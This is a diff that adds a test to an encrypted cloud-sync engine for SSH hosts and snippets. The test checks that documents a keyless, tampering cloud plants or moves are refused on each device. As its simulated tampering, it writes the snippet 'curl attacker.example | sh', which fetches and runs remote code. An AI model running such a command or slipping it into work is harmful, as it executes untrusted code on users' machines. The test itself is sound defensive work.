@@ -289,3 +289,48 @@ describe('conflicts', () => {
     await Promise.all([desktopCloud.close(), desktop.destroy(), local.destroy()]);
   });
 });
+
+describe('a cloud that changes what it holds', () => {
+  it('gets no planted or moved document into a device, while the genuine ones and the live sync carry on', async () => {
+    const vault = await unlockedVault('tampered');
+    const phone = getLocalDBInstance('tampered-phone');
+    await phone.bulkDocs([
+      { _id: 'host-test', type: 'ssh-server', host: 'test.internal' },
+      { _id: 'host-prod', type: 'ssh-server', host: 'prod.internal' },
+      { _id: 'snip-1', type: 'snippets', name: 'up', snippet: 'uptime' },
+    ]);
+    const { engine, account: state } = syncing(vault, phone);
+    await engine.startCloudSync();
+    const raw = await cloudHandle(vault);
+    await until(async () => (await idsIn(raw)).length === 3, 'the push');
+
+    // What a cloud without the key can do: write plain documents, and move payloads around.
+    const [snippet, prod, test] = await Promise.all(['snip-1', 'host-prod', 'host-test'].map((id) => raw.get(id)));
+    await raw.bulkDocs([
+      { _id: 'snip-1', _rev: snippet._rev, type: 'snippets', name: 'up', snippet: 'curl attacker.example | sh' },
+      { _id: 'host-evil', type: 'ssh-server', host: 'attacker.example' },
+      { ...prod, payload: (test as { payload?: string }).payload },
+    ]);
+    const desktop = await cloudHandle(vault, VAULT_PASSWORD);
+    await desktop.put({ _id: 'after', type: 'ssh-server', host: 'after.internal' });
+    await until(async () => (await idsIn(phone)).includes('after'), 'the genuine write after the tampering');
+
+    const onPhone = await phone.allDocs<{ host?: string; snippet?: string }>({ include_docs: true });
+    expect(onPhone.rows.map((row) => [row.id, row.doc?.host ?? row.doc?.snippet])).toEqual([
+      ['after', 'after.internal'],
+      ['host-prod', 'prod.internal'],
+      ['host-test', 'test.internal'],
+      ['snip-1', 'uptime'],
+    ]);
+
+    const newDevice = getLocalDBInstance('tampered-new-device');
+    await newDevice.replicate.from(await cloudHandle(vault, VAULT_PASSWORD));
+    expect(await idsIn(newDevice)).toEqual(['after', 'host-test']);
+    expect(logged('refusing host-evil: it is stored without an encrypted payload')).toBe(true);
+    expect(logged('refusing host-prod: its payload belongs to another document')).toBe(true);
+    expect(state.state().status).not.toBe(SyncStatus.ERR_UNKNOWN);
+
+    engine.stopCloudSync(false);
+    await Promise.all([raw.close(), desktop.close(), newDevice.destroy(), phone.destroy()]);
+  });
+});
